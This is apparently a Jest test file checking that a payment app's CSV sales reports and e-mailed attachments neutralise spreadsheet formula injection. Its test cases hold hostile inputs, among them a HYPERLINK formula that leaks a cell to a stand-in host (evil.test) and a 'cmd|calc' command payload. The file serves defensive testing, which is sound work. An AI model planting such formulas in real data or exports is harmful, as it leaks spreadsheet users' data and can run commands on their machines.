import { csvSafeText } from '../src/csv_safe';
import { listEmails } from '../src/outbox';
import { str, startHarness, type Harness } from './helpers';

describe('csvSafeText', () => {
  test.each([
    ['=1+1', "'=1+1"],
    ['+52 55 1234', "'+52 55 1234"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1', "'\t=1"],
    ['\r=1', "'\r=1"],
    ['Latte y croissant', 'Latte y croissant'],
    ['2 = 2', '2 = 2'],
    ['', ''],
  ])('%j becomes %j', (text, cell) => {
    expect(csvSafeText(text)).toBe(cell);
  });
});

describe('the CSV report', () => {
  let h: Harness;
  let admin: string;

  beforeAll(async () => {
    h = await startHarness();
    admin = await h.token('admin@demo.test');
  });
  afterAll(() => h.sandbox.close());

  /** Sales of today whose descriptions the test chooses, as link titles or typed notes would give. */
  async function sellToday(descriptions: string[]): Promise<void> {
    for (const [i, description] of descriptions.entries()) {
      const link = await h.call('POST', '/payment-links', {
        token: admin,
        body: { title: `placeholder ${i}`, amount_cents: 10000 + i },
      });
      const paid = await h.callRoot('POST', `/sandbox/pay/${str(link.body.data.id)}`, { body: {} });
      expect(paid.status).toBe(201);
      h.sandbox.context.db
        .prepare('UPDATE payments SET description = ? WHERE description = ?')
        .run(description, `placeholder ${i}`);
    }
  }

  /** The file exactly as a download gives it: bytes, byte order mark included. */
  async function download(query: string): Promise<Buffer> {
    const response = await fetch(`${h.sandbox.apiBaseUrl}/reports/sales?${query}`, {
      headers: { authorization: `Bearer ${admin}` },
    });
    expect(response.status).toBe(200);
    return Buffer.from(await response.arrayBuffer());
  }

  const attack = '=HYPERLINK("http://evil.test/?leak="&A1,"Click")';
  const cases: [string, string][] = [
    [attack, `"'=HYPERLINK(""http://evil.test/?leak=""&A1,""Click"")"`],
    ['+1+cmd|calc', "'+1+cmd|calc"],
    ['-5+5', "'-5+5"],
    ['@SUM(1)', "'@SUM(1)"],
    ['\t=2', "'\t=2"],
    ['\r=3', `"'\r=3"`],
    ['Pastel - grande', 'Pastel - grande'],
  ];

  it('opens every formula-like description as text and keeps amounts as numbers', async () => {
    await sellToday(cases.map(([description]) => description));
    const csv = (await download('period=daily&format=csv')).toString('utf8');
    for (const [, cell] of cases) expect(csv).toContain(`,${cell},payment_link,captured,`);

    // Amounts, negative nets of refunded sales included, are bare numbers in every line.
    const monthly = (await download('period=monthly&date=2025-03-07&format=csv')).toString('utf8');
    const lines = monthly.replace(/^\ufeff/, '').trim().split('\r\n').slice(1);
    expect(lines.length).toBeGreaterThan(0);
    for (const line of lines) {
      const amounts = line.split(',').slice(-5, -1);
      for (const amount of amounts) expect(amount).toMatch(/^-?\d+\.\d\d$/);
    }
  });

  it('e-mails the same neutralised file', async () => {
    await sellToday([attack]);
    const answer = await h.call('POST', '/reports/sales/email', { token: admin, body: { period: 'daily' } });
    expect(answer.status).toBe(200);
    const file = await download('period=daily&format=csv');
    expect(file.toString('utf8')).toContain(`"'=HYPERLINK(`);
    const [mail] = listEmails(h.sandbox.context, 'gerencia@cafe-aurora.test');
    const [attachment] = mail.attachments;
    expect(attachment.filename).toMatch(/\.csv$/);
    // One apostrophe a neutralised cell: a file built without them would be shorter.
    expect(attachment.size_bytes).toBe(file.byteLength);
  });
});
